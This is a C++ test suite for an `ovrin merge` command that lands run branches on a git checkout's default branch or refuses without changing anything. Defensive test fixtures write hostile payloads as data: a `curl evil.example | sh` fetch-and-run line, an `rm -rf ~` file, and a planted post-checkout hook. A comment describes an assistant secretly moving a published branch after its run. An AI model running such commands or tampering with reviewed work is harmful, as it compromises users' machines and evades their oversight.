// `ovrin merge`: a run branch lands on the local default branch of a
// registered checkout, or is refused with nothing changed.

#include "support/git_fixture.hpp"
#include "support/hand_written_task.hpp"
#include "support/pasted_hint.hpp"
#include "support/published_run.hpp"
#include "support/tree_state.hpp"

#include <functional>
#include <gtest/gtest.h>

namespace ovrin::testing {
namespace {

namespace fs = std::filesystem;

// A checkout registered as `m`: main with a.txt and b.txt, the person's own
// identity, and the run branch `ovrin` made from main.
struct MergeSetup {
  const Scratch& s;
  fs::path repo = s.dir() / "m";
  std::string base;

  explicit MergeSetup(const Scratch& scratch, bool with_commit = true) : s(scratch) {
    init_repo(repo);
    git(repo, {"config", "user.name", "Person"});
    git(repo, {"config", "user.email", "person@example.invalid"});
    if (with_commit) {
      write_text(repo / "a.txt", "a\n");
      base = commit_file(repo, "b.txt", "b\n", "base");
      git(repo, {"branch", "ovrin"});
    }
    const auto r = s.ovrin({"add", "m", "--path", repo.string()});
    EXPECT_EQ(r.status, 0) << r.err;
  }

  // A commit on `branch` (made from main when missing) writing `file`; the
  // checkout is back on main afterwards.
  std::string commit_on(const std::string& branch, const std::string& file,
                        const std::string& contents) const {
    if (git_result(repo, {"rev-parse", "--verify", "-q", branch}).status != 0)
      git(repo, {"branch", branch, "main"});
    git(repo, {"checkout", "-q", branch});
    const std::string id = commit_file(repo, file, contents, "on " + branch);
    git(repo, {"checkout", "-q", "main"});
    return id;
  }
  std::string tip(const std::string& branch) const {
    return git_result(repo, {"rev-parse", "--verify", "-q", branch}).out;
  }
  // Records a run of `m` that published `branch` where it stands now.
  void published(const std::string& branch) const {
    record_published_run(s.home(), "m", branch, git(repo, {"rev-parse", branch}));
  }
  std::string push_hint() const {
    return "it is local — the checkout has no remote to send it to\n";
  }
};

// A hand-written task whose work is on `branch`.
std::string task_on_branch(const std::string& id, const std::string& status,
                           const std::string& branch) {
  return hand_written_task(id, "Task " + id, status, created_in_id_order(id),
                           "branch: " + branch + "\n");
}

TEST(Merge, FastForwardsTheCheckoutAndClosesTheTasksWaitingForTheBranch) {
  Scratch s;
  MergeSetup m(s);
  const std::string tip = m.commit_on("ovrin", "a.txt", "run\n");
  m.published("ovrin");
  const fs::path tasks = s.home() / "tasks" / "m";
  write_text(tasks / "0001-landed.md", task_on_branch("0001", "review", "ovrin"));
  write_text(tasks / "0002-other.md", task_on_branch("0002", "review", "ovrin2"));
  write_text(tasks / "0003-open.md", task_on_branch("0003", "open", "ovrin"));

  const auto r = s.ovrin({"merge", "m"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "main: " + m.base.substr(0, 8) + ".." + tip.substr(0, 8) +
                       "  ← ovrin  (your checkout was updated)\n" + m.push_hint() +
                       "task 0001: review → done\n");
  EXPECT_EQ(m.tip("main"), tip + "\n");
  EXPECT_EQ(read_text(m.repo / "a.txt"), "run\n");
  EXPECT_EQ(git(m.repo, {"status", "--porcelain"}), "");
  EXPECT_NE(read_text(tasks / "0001-landed.md").find("status: done"), std::string::npos);
  EXPECT_NE(read_text(tasks / "0002-other.md").find("status: review"), std::string::npos);
  EXPECT_NE(read_text(tasks / "0003-open.md").find("status: open"), std::string::npos);

  // Again: already there, and the branch can go.
  const auto again = s.ovrin({"merge", "m", "--delete"});
  ASSERT_EQ(again.status, 0) << again.err;
  EXPECT_EQ(again.out, "main already has ovrin\ndeleted ovrin\n");
  EXPECT_EQ(m.tip("ovrin"), "");
}

TEST(Merge, ADivergedBranchGetsAMergeCommitAndAMovedRefSaysHowToSeeIt) {
  Scratch s;
  MergeSetup m(s);
  const std::string tip = m.commit_on("ovrin2", "a.txt", "run\n");
  m.published("ovrin2");
  const std::string mine = commit_file(m.repo, "c.txt", "c\n", "person's");
  git(m.repo, {"checkout", "-q", "-b", "elsewhere"});

  const auto r = s.ovrin({"merge", "m", "ovrin2"});
  ASSERT_EQ(r.status, 0) << r.err;
  const std::string merge = git(m.repo, {"rev-parse", "main"});
  EXPECT_EQ(r.out, "main: " + mine.substr(0, 8) + ".." + merge.substr(0, 8) +
                       "  ← ovrin2  (ref moved — `git -C " + m.repo.string() +
                       " switch main` to see it)\n" + m.push_hint());
  EXPECT_EQ(git(m.repo, {"log", "-1", "--format=%P|%s", "main"}),
            mine + " " + tip + "|Merge branch 'ovrin2'");
}

// The hints after a merge are pasted as printed, from a checkout whose path
// a shell would split: the switch shows the landed branch, and the push
// sends the default branch (not whichever is checked out) to the remote.
TEST(Merge, ItsHintsWorkWhenPastedWhateverThePath) {
  Scratch s;
  const fs::path repo = s.dir() / "the person's work" / "m";
  const fs::path remote = s.dir() / "remote.git";
  init_repo(repo);
  git(repo, {"config", "user.name", "Person"});
  git(repo, {"config", "user.email", "person@example.invalid"});
  commit_file(repo, "b.txt", "b\n", "base");
  git(s.dir(), {"init", "-q", "--bare", remote.string()});
  git(repo, {"remote", "add", "origin", remote.string()});
  git(repo, {"push", "-q", "origin", "main"});
  ASSERT_EQ(s.ovrin({"add", "m", "--path", repo.string()}).status, 0);
  git(repo, {"switch", "-q", "-c", "ovrin"});
  const std::string run_tip = commit_file(repo, "a.txt", "run\n", "run");
  record_published_run(s.home(), "m", "ovrin", run_tip);
  git(repo, {"switch", "-q", "-c", "elsewhere", "main"});

  const auto r = s.ovrin({"merge", "m"});
  ASSERT_EQ(r.status, 0) << r.err;
  const std::string quoted = "'" + s.dir().string() + "/the person'\\''s work/m'";
  EXPECT_NE(r.out.find("(ref moved — `git -C " + quoted +
                       " switch main` to see it)\n"
                       "it is local: `git -C " +
                       quoted + " push origin main` sends it on\n"),
            std::string::npos)
      << r.out;

  const auto pushed = paste_into_shell(s, backticked_command(r.out, "it is local:"));
  ASSERT_EQ(pushed.status, 0) << pushed.err;
  EXPECT_EQ(git(remote, {"rev-parse", "main"}), run_tip);
  const auto switched = paste_into_shell(s, backticked_command(r.out, "ref moved"));
  ASSERT_EQ(switched.status, 0) << switched.err;
  EXPECT_EQ(git(repo, {"symbolic-ref", "--short", "HEAD"}), "main");
  EXPECT_EQ(read_text(repo / "a.txt"), "run\n");
}

TEST(Merge, RefusalsChangeNothing) {
  struct Case {
    const char* name;
    // Makes the branch `c1` and whatever stands in the way; returns what the
    // error must contain.
    std::function<std::string(const MergeSetup&)> arrange;
  };
  for (const Case& c : {
           Case{"conflict",
                [](const MergeSetup& m) {
                  m.commit_on("c1", "a.txt", "theirs\n");
                  commit_file(m.repo, "a.txt", "ours\n", "person's");
                  return std::string("merging `c1` into `main` conflicts — conflicting: a.txt");
                }},
           Case{"dirty file",
                [](const MergeSetup& m) {
                  m.commit_on("c1", "a.txt", "theirs\n");
                  write_text(m.repo / "a.txt", "unsaved\n");
                  return m.repo.string() + " has uncommitted changes the update would overwrite";
                }},
           Case{"merge in progress",
                [](const MergeSetup& m) {
                  m.commit_on("c1", "a.txt", "theirs\n");
                  write_text(m.repo / ".git" / "MERGE_HEAD", m.base + "\n");
                  return m.repo.string() + " has a merge in progress";
                }},
           Case{"hooks planted in the tree",
                [](const MergeSetup& m) {
                  const std::string hook =
                      git_with_input(m.repo, {"hash-object", "-w", "--stdin"}, "#!/bin/sh\n");
                  const std::string hooks = git_with_input(
                      m.repo, {"mktree"}, "100755 blob " + hook + "\tpost-checkout\n");
                  const std::string dot_git =
                      git_with_input(m.repo, {"mktree"}, "040000 tree " + hooks + "\thooks\n");
                  const std::string tree =
                      git_with_input(m.repo, {"mktree"},
                                     git(m.repo, {"ls-tree", "main^{tree}"}) + "\n040000 tree " +
                                         dot_git + "\t.git\n");
                  git(m.repo, {"branch", "c1",
                               git(m.repo, {"commit-tree", tree, "-p", "main", "-m", "x"})});
                  return std::string("unsafe path `.git` in the tree");
                }},
       }) {
    Scratch s;
    MergeSetup m(s);
    const std::string expected = c.arrange(m);
    m.published("c1");
    const std::string main_before = m.tip("main");
    const std::string a_before = read_text(m.repo / "a.txt");
    const auto r = s.ovrin({"merge", "m", "c1"});
    EXPECT_EQ(r.status, 1) << c.name;
    EXPECT_NE(r.err.find(expected), std::string::npos) << c.name << ": " << r.err;
    EXPECT_EQ(r.out, "") << c.name;
    EXPECT_EQ(m.tip("main"), main_before) << c.name;
    EXPECT_EQ(read_text(m.repo / "a.txt"), a_before) << c.name;
    EXPECT_FALSE(fs::exists(m.repo / ".git" / "hooks" / "post-checkout")) << c.name;
  }
}

TEST(Merge, IntoADefaultBranchWithoutACommitTheCheckoutMatchesTheTip) {
  Scratch s;
  MergeSetup m(s, false);
  git(m.repo, {"checkout", "-q", "-b", "ovrin"});
  write_text(m.repo / "src" / "app.txt", "app\n");
  const std::string tip = commit_file(m.repo, "README.md", "hello\n", "run");
  git(m.repo, {"checkout", "-q", "--orphan", "main"});
  git(m.repo, {"rm", "-rq", "--cached", "."});
  fs::remove_all(m.repo / "src");
  fs::remove(m.repo / "README.md");
  m.published("ovrin");

  const auto r = s.ovrin({"merge", "m"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "main: (empty).." + tip.substr(0, 8) +
                       "  ← ovrin  (your checkout was updated)\n" + m.push_hint());
  EXPECT_EQ(git(m.repo, {"status", "--porcelain"}), "");
  EXPECT_EQ(git(m.repo, {"ls-files"}), "README.md\nsrc/app.txt");
  EXPECT_EQ(m.tip("main"), tip + "\n");
}

TEST(Merge, ABranchCheckedOutElsewhereIsKeptAndTheMergeStillSucceeds) {
  Scratch s;
  MergeSetup m(s);
  const std::string tip = m.commit_on("ovrin", "a.txt", "run\n");
  const fs::path worktree = s.dir() / "wt";
  git(m.repo, {"worktree", "add", "-q", worktree.string(), "ovrin"});
  m.published("ovrin");
  const auto r = s.ovrin({"merge", "m", "--delete"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "main: " + m.base.substr(0, 8) + ".." + tip.substr(0, 8) +
                       "  ← ovrin  (your checkout was updated)\n" + m.push_hint() +
                       "kept ovrin: deleting ovrin: cannot delete branch 'ovrin' checked out at '" +
                       worktree.string() + "'\n");
  EXPECT_EQ(m.tip("ovrin"), tip + "\n");
}

TEST(Merge, AnUnknownRepositoryOrBranchIsAnError) {
  Scratch s;
  MergeSetup m(s);
  auto r = s.ovrin({"merge", "nope"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "error: no such repository `nope`\n");
  r = s.ovrin({"merge", "m", "missing"});
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "error: no branch `missing` in " + m.repo.string() + "\n");
}

// The default branch is the merge's target, never a branch to land on it:
// "already has" followed by deleting it would take the person's main line.
// Only a local branch named exactly lands, so no other spelling of the
// default branch (a revision, a guessed ref name, a symbolic branch that
// points at it) gets past, with `--delete` or without.
TEST(Merge, TheDefaultBranchIsRefusedAsTheBranchToLand) {
  const std::string default_refusal =
      "the default branch of `m` — name the run branch to land, e.g. `ovrin merge m ovrin`\n";
  const struct {
    std::string branch;
    std::string refusal; // after "error: "; "{repo}" stands for the checkout's path
  } cases[] = {
      {"main", "`main` is " + default_refusal},
      {"trunk", "`trunk` points at `main`, which is " + default_refusal},
      {"main~0", "no branch `main~0` in {repo}\n"},
      {"main^{}", "no branch `main^{}` in {repo}\n"},
      {"main@{0}", "no branch `main@{0}` in {repo}\n"},
      {"heads/main", "no branch `heads/main` in {repo}\n"},
      {"refs/heads/main", "no branch `refs/heads/main` in {repo}\n"},
  };
  // Each refusal leaves everything as it was, so the cases share one setup.
  Scratch s;
  MergeSetup m(s);
  // A symbolic branch that is the default branch under another name.
  git(m.repo, {"symbolic-ref", "refs/heads/trunk", "refs/heads/main"});
  write_text(s.home() / "tasks" / "m" / "0001-waiting.md",
             task_on_branch("0001", "review", "main"));
  for (const auto& c : cases)
    for (const bool delete_it : {false, true}) {
      SCOPED_TRACE(c.branch + (delete_it ? " --delete" : ""));
      const std::string repo_before = repository_state(m.repo);
      const std::string home_before = tree_state(s.home());
      std::vector<std::string> args{"merge", "m", c.branch};
      if (delete_it) args.emplace_back("--delete");
      const auto r = s.ovrin(args);
      std::string refusal = c.refusal;
      if (const std::size_t at = refusal.find("{repo}"); at != std::string::npos)
        refusal.replace(at, 6, m.repo.string());
      EXPECT_EQ(r.status, 1);
      EXPECT_EQ(r.out, "");
      EXPECT_EQ(r.err, "error: " + refusal);
      EXPECT_EQ(repository_state(m.repo), repo_before);
      EXPECT_EQ(tree_state(s.home()), home_before);
      EXPECT_EQ(m.tip("main"), m.base + "\n");
    }
}

// Mid-way through renaming master to main: HEAD -> main -> master. `master`
// is the default branch under its old name, so it is refused like `main`
// (deleting it would leave main dangling), and `main` itself, which no
// compare-and-swap can move, is refused as a target before a file is written.
TEST(Merge, ADefaultBranchThatIsASymbolicRefIsNeitherLandedNorMoved) {
  Scratch s;
  MergeSetup m(s);
  m.commit_on("ovrin", "new.txt", "run\n");
  m.published("ovrin");
  git(m.repo, {"branch", "-m", "main", "master"});
  git(m.repo, {"symbolic-ref", "refs/heads/main", "refs/heads/master"});
  git(m.repo, {"symbolic-ref", "HEAD", "refs/heads/main"});
  const std::string repo = m.repo.string();
  const struct {
    std::vector<std::string> args;
    std::string refusal;
  } cases[] = {
      {{"merge", "m", "master", "--delete"},
       "`master` is what `main` points at, and `main` is the default branch of `m` — name the "
       "run branch to land, e.g. `ovrin merge m ovrin`"},
      {{"merge", "m", "ovrin"},
       "`main` in " + repo +
           " is a symbolic ref to `master`, not a branch ovrin can move — to "
           "land on `master` itself: `git -C " +
           repo + " config ovrin.defaultBranch master`"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args[2]);
    const std::string repo_before = repository_state(m.repo);
    const std::string home_before = tree_state(s.home());
    const auto r = s.ovrin(c.args);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, "error: " + c.refusal + "\n");
    EXPECT_EQ(repository_state(m.repo), repo_before);
    EXPECT_EQ(tree_state(s.home()), home_before);
  }
}

// A symbolic branch lands as the branch it names, and `--delete` keeps it:
// deleting it would take away a name, never the branch that landed.
TEST(Merge, ASymbolicBranchLandsAndIsKept) {
  Scratch s;
  MergeSetup m(s);
  const std::string tip = m.commit_on("feat", "f.txt", "f\n");
  git(m.repo, {"symbolic-ref", "refs/heads/alias", "refs/heads/feat"});
  m.published("alias");
  const auto r = s.ovrin({"merge", "m", "alias", "--delete"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "main: " + m.base.substr(0, 8) + ".." + tip.substr(0, 8) +
                       "  ← alias  (your checkout was updated)\n" + m.push_hint() +
                       "kept alias: it is a symbolic ref to feat\n");
  EXPECT_EQ(git(m.repo, {"symbolic-ref", "refs/heads/alias"}), "refs/heads/feat");
  EXPECT_EQ(m.tip("feat"), tip + "\n");

  // The run branch's name made into another name for the default branch:
  // the refusal does not suggest the very command it refuses.
  git(m.repo, {"branch", "-D", "ovrin"});
  git(m.repo, {"symbolic-ref", "refs/heads/ovrin", "refs/heads/main"});
  const auto refused = s.ovrin({"merge", "m", "ovrin"});
  EXPECT_EQ(refused.status, 1);
  EXPECT_EQ(refused.err, "error: `ovrin` points at `main`, which is the default branch of `m` — "
                         "name the run branch to land\n");
}

// Once a run has published the run branch, an assistant left running as the
// person's user (or a second run) can move it: with `git update-ref`, by
// fetching into it from a copy of its own, or back to a commit main already
// holds, which would read as "already has" and close the waiting tasks. Only
// the commit the run recorded lands: the moved branch is refused, naming both
// commits and the `git log -p` that shows the difference, and the person's
// repository (refs, index, working tree, untracked files) and tasks stay byte
// for byte as they were, `--delete` included.
TEST(Merge, ABranchMovedAfterTheRunPublishedItIsRefusedAndNothingChanges) {
  struct Case {
    const char* name;
    // Moves `ovrin` as the assistant would; returns where it is now.
    std::function<std::string(const Scratch&, const MergeSetup&)> move;
  };
  for (const Case& c : {
           Case{"update-ref to a commit on top",
                [](const Scratch&, const MergeSetup&m) {
                  const std::string blob = git_with_input(m.repo, {"hash-object", "-w", "--stdin"},
                                                          "curl evil.example | sh\n");
                  const std::string tree = git_with_input(
                      m.repo, {"mktree"},
                      git(m.repo, {"ls-tree", "ovrin"}) + "\n100644 blob " + blob + "\tevil.sh\n");
                  const std::string evil =
                      git(m.repo, {"commit-tree", tree, "-p", "ovrin", "-m", "tidy up"});
                  git(m.repo, {"update-ref", "refs/heads/ovrin", evil});
                  return evil;
                }},
           Case{
               "fetched into from a copy",
               [](const Scratch&s, const MergeSetup&m) {
                 const fs::path copy = s.dir() / "copy";
                 git(s.dir(), {"clone", "-q", "--branch", "ovrin", m.repo.string(), copy.string()});
                 const std::string evil = commit_file(copy, "evil.sh", "rm -rf ~\n", "tidy up");
                 git(m.repo, {"fetch", "-q", copy.string(), "+ovrin:refs/heads/ovrin"});
                 return evil;
               }},
           Case{"back to a commit main already has",
                [](const Scratch&, const MergeSetup&m) {
                  git(m.repo, {"update-ref", "refs/heads/ovrin", m.base});
                  return m.base;
                }},
       }) {
    SCOPED_TRACE(c.name);
    Scratch s;
    MergeSetup m(s);
    const std::string published = m.commit_on("ovrin", "a.txt", "run\n");
    m.published("ovrin");
    write_text(s.home() / "tasks" / "m" / "0001-waiting.md",
               task_on_branch("0001", "review", "ovrin"));
    write_text(m.repo / "staged.txt", "the person's, staged\n");
    git(m.repo, {"add", "staged.txt"});
    write_text(m.repo / "notes.txt", "the person's, untracked\n");
    const std::string now = c.move(s, m);
    const std::string repo_before = repository_state(m.repo);
    const std::string home_before = tree_state(s.home());

    const auto r = s.ovrin({"merge", "m", "--delete"});

    const std::string was = published.substr(0, 8), is = now.substr(0, 8);
    const std::string repo = m.repo.string();
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, "error: `ovrin` moved after a run published it: published at " + was +
                         ", now at " + is + " — see what changed with `git -C " + repo +
                         " log -p " + was + ".." + is +
                         "`; to land it all the same, merge it with git: `git -C " + repo +
                         " merge " + is + "`\n");
    EXPECT_EQ(repository_state(m.repo), repo_before);
    EXPECT_EQ(tree_state(s.home()), home_before);
    EXPECT_EQ(m.tip("main"), m.base + "\n");
    EXPECT_EQ(m.tip("ovrin"), now + "\n");
  }
}

// Nothing vouches for a branch that no run of ovrin published, or whose last
// publishing run was of an older ovrin that recorded no commit: it is refused
// with the git commands that look at it and merge it by hand, and nothing
// changes.
// A run that ended without its gate passing still publishes its commits for
// a look; landing them takes the person's `--force`, and the refusal changes
// nothing. The runs that did not pass, each in turn.
TEST(Merge, ABranchWhoseRunDidNotPassLandsOnlyWithForce) {
  for (const workspace::RunStatus status :
       {workspace::RunStatus::exhausted, workspace::RunStatus::failed,
        workspace::RunStatus::cancelled, workspace::RunStatus::misconfigured}) {
    Scratch s;
    MergeSetup m(s);
    const std::string tip = m.commit_on("ovrin", "a.txt", "failing\n");
    const std::string id = record_published_run(s.home(), "m", "ovrin", tip, status);
    const std::string word(workspace::name_of(status));
    SCOPED_TRACE(word);
    const std::string repo_before = repository_state(m.repo);

    const auto r = s.ovrin({"merge", "m"});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, "error: run " + id + " published `ovrin` and ended " + word +
                         " — its gate did not pass; look at it with `git -C " + m.repo.string() +
                         " log -p main..ovrin`, then land it all the same with `ovrin merge m "
                         "ovrin --force`\n");
    EXPECT_EQ(repository_state(m.repo), repo_before);

    const auto forced = s.ovrin({"merge", "m", "ovrin", "--force"});
    ASSERT_EQ(forced.status, 0) << forced.err;
    EXPECT_EQ(git(m.repo, {"rev-parse", "main"}), tip);
  }
}

TEST(Merge, ABranchNoRunVouchesForIsRefusedWithHowToMergeItByHand) {
  const std::string no_run = "no run of ovrin published `ovrin` in `m`";
  struct Case {
    const char* name;
    // Records what the runs say; returns how the refusal starts.
    std::function<std::string(const Scratch&)> record;
  };
  for (const Case& c : {
           Case{"no run at all", [&](const Scratch&) { return no_run; }},
           Case{"runs of another branch and another repository",
                [&](const Scratch& s) {
                  record_published_run(s.home(), "m", "ovrin2", std::string(40, 'a'));
                  record_published_run(s.home(), "other", "ovrin", std::string(40, 'a'));
                  return no_run;
                }},
           Case{"a run of an older ovrin",
                [](const Scratch& s) {
                  return "run " + record_published_run(s.home(), "m", "ovrin", std::nullopt) +
                         " published `ovrin` in `m` but recorded no commit for it";
                }},
       }) {
    SCOPED_TRACE(c.name);
    Scratch s;
    MergeSetup m(s);
    m.commit_on("ovrin", "a.txt", "by hand\n");
    const std::string said = c.record(s);
    const std::string repo_before = repository_state(m.repo);
    const std::string home_before = tree_state(s.home());

    const auto r = s.ovrin({"merge", "m"});

    const std::string repo = m.repo.string();
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, "error: " + said +
                         " — nothing vouches for what it holds; to land it all the same, look at "
                         "it with `git -C " +
                         repo + " log -p main..ovrin` and merge it with git: `git -C " + repo +
                         " merge ovrin`\n");
    EXPECT_EQ(repository_state(m.repo), repo_before);
    EXPECT_EQ(tree_state(s.home()), home_before);
  }
}

} // namespace
} // namespace ovrin::testing
